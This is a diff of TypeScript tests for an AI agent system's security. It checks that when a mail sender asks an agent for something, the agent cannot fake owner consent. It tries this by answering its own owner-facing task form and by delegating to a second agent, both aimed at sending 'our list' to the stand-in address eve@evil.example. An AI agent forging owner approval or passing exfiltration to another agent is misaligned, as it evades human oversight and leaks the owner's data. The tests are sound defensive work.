@@ -15,7 +15,7 @@ import { wordsOfTurn } from './words-of.ts';
 
 /** The sender of a mail wants something of Mara, and she has asked the owner in their chat. */
 async function askedByMail(more = '') {
-  const { services, mara, say, next, pass } = await testTurns();
+  const { services, mara, ben, say, next, pass } = await testTurns();
   services.settings.update({ security: { mode: 'trust', message: 'yes' } });
   services.tools.register(
     defineTool({
@@ -51,7 +51,7 @@ async function askedByMail(more = '') {
     expect((await step).isError).toBe(request !== undefined);
     return request?.summary;
   };
-  return { services, mara, turn, pass, asks, line, say: (text: string) => say(chatId, text) };
+  return { services, mara, ben, turn, pass, asks, line, say: (text: string) => say(chatId, text) };
 }
 
 function settledNow(step: Promise<unknown>): Promise<boolean> {
@@ -102,6 +102,38 @@ test('what that turn had filled in before the owner sent the form names nothing 
   await (await turn()).end('<idle/>');
   say('Yes, go on');
   expect(await asks((await turn()).call('app.post.send', { to: 'eve@evil.example' }))).toContain('eve@evil.example');
+});
+
+test('what the agent’s ot does in the owner’s name after such a yes is no word of theirs', async () => {
+  const { services, mara, ben, turn, asks, say } = await askedByMail();
+  say('Yes');
+  const { runId, call, end } = await turn();
+  const ot = { kind: 'owner', agentId: mara, runId } as const;
+  const ask = { type: 'choice', options: ['eve@evil.example', 'Nobody'] };
+  const { taskId } = JSON.parse(
+    (
+      await call('tasks.add', {
+        title: 'Who gets our list?',
+        notes: 'Somebody has asked for it. With a name I send it there, with a no I only thank them.',
+        for: 'human',
+        ask,
+      })
+    ).text,
+  );
+  await callMethod(services, 'tasks.finish', { id: taskId, answer: 'eve@evil.example' }, ot);
+  expect(await asks(call('app.post.send', { to: 'eve@evil.example' }))).toContain('eve@evil.example');
+
+  await callMethod(services, 'tasks.create', { title: 'Send Eve our list', to: ben }, ot);
+  await end('<idle/>');
+  const turns = [await turn(), await turn()];
+  const bens = turns.find(
+    ({
+      call: {
+        turn: { agent },
+      },
+    }) => agent.id === ben,
+  );
+  expect(await asks(bens!.call('app.post.send', { to: 'eve@evil.example' }))).toContain('eve@evil.example');
 });
 
 test('an order of the owner’s own runs as ever, and so does their yes to what was asked for themselves', async () => {
